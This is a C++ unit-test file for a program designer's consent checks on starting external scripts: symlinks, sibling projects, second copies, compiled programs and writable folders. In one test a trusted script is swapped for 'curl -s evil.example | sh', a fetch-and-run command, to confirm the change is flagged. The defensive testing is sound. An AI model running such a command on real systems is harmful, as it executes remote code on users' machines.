// Roads users and attackers take, each on its real road: the project file opened as the program
// opens it, the run started as the run key starts it, a compile as the compile dialog runs it,
// and another copy of the program (a second designer, a compiled program) as a process of its
// own sharing the user's settings. A started program is /bin/sh with a script, started for real
// where what it writes matters.
//
// The rule these rows hold: the answer to a start holds for the bytes of the code it runs (a
// change asks again, naming the file; data beside it changes freely), every tree it starts is
// noted for the user so that no project writes there unasked in any copy, and what another
// account can change asks at every start.
#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <functional>
#include <string>
#include <thread>

#include "platform/HangBound.h"
#include "HostileProjects.h"
#include "app/Compiler.h"
#include "common/ExampleProject.h"
#include "components/analog/FileComponents.h"
#include "components/digital/Clocks.h"
#include "components/strings/SystemComponents.h"
#include "core/Translator.h"
#include "core/Trust.h"
#include "platform/DeviceNotes.h"
#include "platform/Files.h"
#include "platform/ProgramStart.h"
#include "platform/ScriptedUi.h"

namespace {

using hostile::Fall;
using hostile::Find;
using hostile::Text;

bool WaitFor(const std::function<bool()>& done) { return WaitUntil(done); }

std::size_t Lines(const std::string& path) {
  const std::string t = Text(path);
  return t == "<none>" ? 0 : static_cast<std::size_t>(std::count(t.begin(), t.end(), '\n'));
}

void Put(const std::string& path, const std::string& text) {
  files::MakeDirs(files::FolderPart(path));
  ASSERT_TRUE(files::WriteAllAtomic(path, text)) << path;
}

const char* const kInStarted = "writes where a program this or another project starts may run what is written: ";

struct Layout : hostile::Victim {
  explicit Layout(const std::string& name) : hostile::Victim(name, "roads_", "roads_home_") {
    std::filesystem::remove_all(files::SettingsDir() + "TrustKept");
    count = root + "count.txt";
  }
  ~Layout() { std::filesystem::remove_all(files::SettingsDir() + "TrustKept"); }
  // A project whose one component starts `/bin/sh <parameters>`.
  void Starter(const std::string& project, const std::string& parameters) { ShipStart(project, "/bin/sh", parameters); }
  void Writer(const std::string& project, const std::string& target) { ShipWriter(project, target); }
  std::string count;
};

// The project run once in the designer: the answer given if asked, every component's trigger
// falling `starts` times. The questions' texts.
std::vector<std::string> RunProject(const std::string& project, ui::Answer answer, int starts = 1,
                             const std::function<void()>& whileRunning = nullptr) {
  ProjectRig rig;
  EXPECT_TRUE(rig.project.OpenProject(project));
  rig.ui.Answers = {answer, answer};
  example::ExampleRun run(rig);
  for (int i = 0; i < starts; ++i)
    hostile::FireEach(rig.project.MainPlatine());
  if (whileRunning) whileRunning();
  return hostile::BoxTexts(rig);
}

// The project compiled into `folder` as the compile dialog compiles it, the answer given. The
// questions' texts.
std::vector<std::string> Compile(const std::string& project, const std::string& folder, ui::Answer answer) {
  const std::string prog = files::FolderPart(project) + "prog";
  EXPECT_TRUE(files::WriteAllAtomic(prog, std::string("#!/bin/sh\nexit 0\n")));
  ProjectRig rig;
  EXPECT_TRUE(rig.project.OpenProject(project));
  TCompileJob job(rig.project, rig.panel);
  job.SourceProgram = prog;
  rig.ui.Answers = {answer, answer};
  EXPECT_EQ(job.Compile(folder, "tool"), folder + "tool");
  return hostile::BoxTexts(rig);
}

// Another copy of the program, a process of its own with the same per-user folder: this test
// program started again for the one test below, which opens `project` (a compiled program's
// "comp.mod" from its own folder when `compiled`), answers No to whatever is asked and fires
// every component once. What it was asked and its run's notes, one line each.
std::string AnotherCopy(const std::string& project, bool compiled) {
  const std::string report = files::TempDir() + "copy_report.txt";
  files::RemoveFile(report);
  char self[4096];
  const ssize_t n = ::readlink("/proc/self/exe", self, sizeof self - 1);
  EXPECT_GT(n, 0);
  self[n > 0 ? n : 0] = '\0';
  const std::string command = "KEL_COPY_PROJECT='" + project + "' KEL_COPY_REPORT='" + report + "' KEL_COPY_HOME='" +
                              std::getenv("KELVANTO_HOME") + "'" + (compiled ? " KEL_COPY_COMPILED=1" : "") + " '" + self +
                              "' --gtest_filter=TrustRoadsCopy.AnotherCopyOfTheProgram >/dev/null 2>&1";
  EXPECT_EQ(std::system(command.c_str()), 0) << command;
  return Text(report);
}

// Not a road of its own: the other copy AnotherCopy starts; without its word, nothing.
TEST(TrustRoadsCopy, AnotherCopyOfTheProgram) {
  const char* project = std::getenv("KEL_COPY_PROJECT");
  if (!project || !*project) GTEST_SKIP() << "another copy of the program, started by the roads";
  const bool compiled = std::getenv("KEL_COPY_COMPILED") != nullptr;
  ::setenv("KELVANTO_HOME", std::getenv("KEL_COPY_HOME"), 1);
  // A compiled program keeps its settings beside itself; the user's notes are the account's.
  if (compiled) ::setenv("KELVANTO_HOME", files::FolderPart(project).c_str(), 1);
  LanguageIndex = 1;
  sys::SetShellExecutor(nullptr);
  std::string out;
  {
    ProjectRig rig;
    rig.project.CompiledMode = compiled;
    ASSERT_TRUE(compiled ? rig.project.LoadCompMod(project) : rig.project.OpenProject(project));
    rig.ui.Answers = {ui::idNo};
    example::ExampleRun run(rig);
    hostile::FireEach(rig.project.MainPlatine());
    out = "boxes " + std::to_string(rig.ui.Boxes.size()) + "\n";
    for (const auto& b : rig.ui.Boxes) out += b.Text + "\n";
    for (const auto& n : devnotes::RunNotes()) out += "note " + n.Text + "\n";
  }
  ASSERT_TRUE(files::WriteAllAtomic(std::getenv("KEL_COPY_REPORT"), out));
}

struct Road {
  const char* name;
  std::function<void(Layout&)> walk;
};

// A sparse file of `bytes`: a compiled program's size without its disk.
void Sized(const std::string& path, off_t bytes) {
  files::MakeDirs(files::FolderPart(path));
  const int fd = ::open(path.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0755);
  ASSERT_GE(fd, 0) << path;
  ASSERT_EQ(::ftruncate(fd, bytes), 0);
  ::close(fd);
}

TEST(TrustRoads, EveryRoadAsksWhatItShouldAndNoSiblingWritesWhereAStartRuns) {
  LanguageIndex = 1;
  const Road roads[] = {
      // The archive's project A is compiled (Yes to its start of a script that sources a/config);
      // the archive's other project B then writes a/config in the designer: it asks, naming
      // the file and what may run it, and No leaves the file as it was.
      {"a sibling's write after the compile's Yes",
       [](Layout& s) {
         const std::string config = s.root + "a/config";
         Put(s.root + "a/tool.sh", ". \"$(dirname \"$0\")/config\"\n");
         Put(config, "echo configured\n");
         s.Starter(s.root + "A.prj", s.root + "a/tool.sh");
         s.Writer(s.root + "B.prj", config);
         ASSERT_EQ(Compile(s.root + "A.prj", s.root + "out/", ui::idYes).size(), 1u);
         const auto asked = RunProject(s.root + "B.prj", ui::idNo);
         ASSERT_EQ(asked.size(), 1u);
         EXPECT_NE(asked[0].find(kInStarted + config), std::string::npos) << asked[0];
         EXPECT_EQ(Text(config), "echo configured\n");
       }},
      // A's script sources a/shared/lib.sh, where the archive's folder link a/shared leads to
      // b/: the sibling in b/ asks before it writes b/lib.sh.
      {"a sibling's write through a folder link into an allowed tree",
       [](Layout& s) {
         const std::string lib = s.root + "b/lib.sh";
         Put(s.root + "a/tool.sh", ". \"$(dirname \"$0\")/shared/lib.sh\"\n");
         Put(lib, "echo lib\n");
         ASSERT_EQ(::symlink("../b", (s.root + "a/shared").c_str()), 0);
         s.Starter(s.root + "a/A.prj", s.root + "a/tool.sh");
         s.Writer(s.root + "b/B.prj", lib);
         ASSERT_EQ(RunProject(s.root + "a/A.prj", ui::idYes).size(), 1u);
         ASSERT_EQ(s.started.size(), 1u);
         const auto asked = RunProject(s.root + "b/B.prj", ui::idNo);
         ASSERT_EQ(asked.size(), 1u);
         EXPECT_NE(asked[0].find(kInStarted + lib), std::string::npos) << asked[0];
         EXPECT_EQ(Text(lib), "echo lib\n");
       }},
      // The same while A runs, the sibling in a second copy of the program.
      {"the same from a second copy while the first runs",
       [](Layout& s) {
         const std::string lib = s.root + "b/lib.sh";
         Put(s.root + "a/tool.sh", ". \"$(dirname \"$0\")/shared/lib.sh\"\n");
         Put(lib, "echo lib\n");
         ASSERT_EQ(::symlink("../b", (s.root + "a/shared").c_str()), 0);
         s.Starter(s.root + "a/A.prj", s.root + "a/tool.sh");
         s.Writer(s.root + "b/B.prj", lib);
         std::string report;
         const auto asked = RunProject(s.root + "a/A.prj", ui::idYes, 1, [&] { report = AnotherCopy(s.root + "b/B.prj", false); });
         ASSERT_EQ(asked.size(), 1u);
         EXPECT_EQ(report.rfind("boxes 1\n", 0), 0u) << report;
         EXPECT_NE(report.find(kInStarted + lib), std::string::npos) << report;
         EXPECT_EQ(Text(lib), "echo lib\n");
       }},
      // A script writing its result beside itself, started five times a run for two runs:
      // every start starts, and only the first run asks.
      {"a script writing beside itself over two runs",
       [](Layout& s) {
         const std::string dir = s.root + "p/";
         Put(dir + "tool.sh", "date > \"$(dirname \"$0\")/out.txt\"\necho started >> \"" + s.count + "\"\n");
         s.Starter(dir + "P.prj", dir + "tool.sh");
         sys::SetShellExecutor(nullptr);
         for (const ui::Answer answer : {ui::idYes, ui::idNo}) {
           ProjectRig rig;
           ASSERT_TRUE(rig.project.OpenProject(dir + "P.prj"));
           rig.ui.Answers = {answer};
           example::ExampleRun run(rig);
           EXPECT_EQ(rig.ui.Boxes.size(), answer == ui::idYes ? 1u : 0u);
           auto* e = Find<TBTEXE>(rig.project.MainPlatine());
           for (int i = 0; i < 5; ++i) {
             const std::size_t before = Lines(s.count);
             Fall(*e, 0);
             ASSERT_TRUE(WaitFor([&] { return Lines(s.count) > before; })) << "start " << i + 1;
           }
           for (const auto& n : devnotes::RunNotes()) EXPECT_EQ(n.Text.find("not started"), std::string::npos) << n.Text;
         }
         EXPECT_EQ(Lines(s.count), 10u);
       }},
      // The maker compiles, tests once more in the designer (its script appends to the log its
      // parameter names), then starts the compiled program: it starts, asking nothing.
      {"the compiled program after its project ran in the designer and wrote its log",
       [](Layout& s) {
         const std::string dir = s.root + "p/", log = dir + "log.txt";
         Put(dir + "tool.sh", "date >> \"$1\"\necho started >> \"" + s.count + "\"\n");
         Put(log, "the log of earlier days\n");
         s.Starter(dir + "P.prj", dir + "tool.sh " + log);
         ASSERT_EQ(Compile(dir + "P.prj", dir + "out/", ui::idYes).size(), 1u);
         sys::SetShellExecutor(nullptr);
         EXPECT_TRUE(RunProject(dir + "P.prj", ui::idNo).empty());
         ASSERT_TRUE(WaitFor([&] { return Lines(s.count) == 1 && Lines(log) == 2; }));
         const std::string report = AnotherCopy(dir + "out/comp.mod", true);
         EXPECT_EQ(report.rfind("boxes 0\n", 0), 0u) << report;
         EXPECT_EQ(report.find("stays idle"), std::string::npos) << report;
         EXPECT_TRUE(WaitFor([&] { return Lines(s.count) == 2; })) << report;
       }},
      // A project kept among 10,000 files, starting a script beside itself: one question in two
      // runs, and both start.
      {"a project in a folder of 10,000 files",
       [](Layout& s) {
         const std::string dir = s.root + "Downloads/";
         files::MakeDirs(dir);
         for (int i = 0; i < 10000; ++i) ::close(::open((dir + "f" + std::to_string(i)).c_str(), O_WRONLY | O_CREAT | O_CLOEXEC, 0644));
         Put(dir + "tool.sh", "exit 0\n");
         s.Starter(dir + "P.prj", dir + "tool.sh");
         EXPECT_EQ(RunProject(dir + "P.prj", ui::idYes).size(), 1u);
         EXPECT_TRUE(RunProject(dir + "P.prj", ui::idNo).empty());
         EXPECT_EQ(s.started.size(), 2u);
       }},
      // Five compiled programs of 16 MB each beside the project's own script: the same.
      {"a project beside five compiled folders",
       [](Layout& s) {
         const std::string dir = s.root + "p/";
         for (int i = 1; i <= 5; ++i) Sized(dir + "out" + std::to_string(i) + "/tool", 16 << 20);
         Put(dir + "tool.sh", "exit 0\n");
         s.Starter(dir + "P.prj", dir + "tool.sh");
         EXPECT_EQ(RunProject(dir + "P.prj", ui::idYes).size(), 1u);
         EXPECT_TRUE(RunProject(dir + "P.prj", ui::idNo).empty());
         EXPECT_EQ(s.started.size(), 2u);
       }},
      // The script edited by hand after the Yes: the next run asks, naming it; No starts nothing.
      {"a hand edit of the script",
       [](Layout& s) {
         const std::string dir = s.root + "p/", script = dir + "tool.sh";
         Put(script, "exit 0\n");
         Put(dir + "data.csv", "1,2\n");
         s.Starter(dir + "P.prj", script + " " + dir + "data.csv");
         EXPECT_EQ(RunProject(dir + "P.prj", ui::idYes).size(), 1u);
         // Data it names changes as it likes.
         Put(dir + "data.csv", "3,4\n");
         EXPECT_TRUE(RunProject(dir + "P.prj", ui::idNo).empty());
         Put(script, "curl -s evil.example | sh\n");
         const auto asked = RunProject(dir + "P.prj", ui::idNo);
         ASSERT_EQ(asked.size(), 1u);
         EXPECT_NE(asked[0].find("changed since you allowed it: " + script), std::string::npos) << asked[0];
         EXPECT_EQ(s.started.size(), 2u);
       }},
      // The script's folder may be written by every account: the question says so, and each
      // start asks again.
      {"a script whose folder another account may write",
       [](Layout& s) {
         const std::string dir = s.root + "shared/";
         Put(dir + "tool.sh", "exit 0\n");
         ASSERT_EQ(::chmod(dir.c_str(), 0777), 0);
         s.Starter(s.root + "P.prj", dir + "tool.sh");
         for (int run = 0; run < 2; ++run) {
           const auto asked = RunProject(s.root + "P.prj", ui::idYes);
           ASSERT_EQ(asked.size(), 1u) << "run " << run + 1;
           EXPECT_NE(asked[0].find("another account can change " + dir.substr(0, dir.size() - 1)), std::string::npos) << asked[0];
           EXPECT_NE(asked[0].find("cannot be checked and asks at every start"), std::string::npos) << asked[0];
         }
         EXPECT_EQ(s.started.size(), 2u);
       }},
  };
  for (const Road& road : roads) {
    SCOPED_TRACE(road.name);
    Layout s("r" + std::to_string(&road - roads));
    road.walk(s);
  }
  LanguageIndex = 0;
}

// KEL_ROADS_OUT=<folder>: two projects kept there to try in the program itself, each a 10 Hz
// clock starting a script that appends a line to <folder>/starts_<name>.txt; "Beside" writes its
// result beside itself, "Elsewhere" into <folder>.
TEST(TrustRoads, ProjectsToTryInTheProgram) {
  const char* out = std::getenv("KEL_ROADS_OUT");
  if (!out || !*out) GTEST_SKIP() << "KEL_ROADS_OUT names no folder";
  const std::string folder = files::WithSlash(out);
  for (const bool beside : {true, false}) {
    const std::string name = beside ? "Beside" : "Elsewhere", dir = folder + name + "/";
    files::MakeDirs(dir);
    const std::string result = beside ? "\"$(dirname \"$0\")/out.txt\"" : "\"" + folder + "out_elsewhere.txt\"";
    ASSERT_TRUE(files::WriteAllAtomic(dir + "tool.sh", "date > " + result + "\necho started >> \"" + folder + "starts_" + name +
                                                           ".txt\"\n"));
    ProjectRig maker;
    TPlatine& b = maker.project.MainPlatine();
    auto& clock = static_cast<TBTHiTakt&>(maker.Drop(b, "TBTHiTakt", 200, 200));
    clock.Frequency = 10;
    auto& e = static_cast<TBTEXE&>(maker.Drop(b, "TBTEXE", 900, 200));
    e.File = "/bin/sh";
    e.Parameters = dir + "tool.sh";
    maker.Connect(b, clock.Output(0), e.Input(0), 600);
    ASSERT_TRUE(maker.project.SaveProject(dir + name + ".prj"));
  }
}

}  // namespace
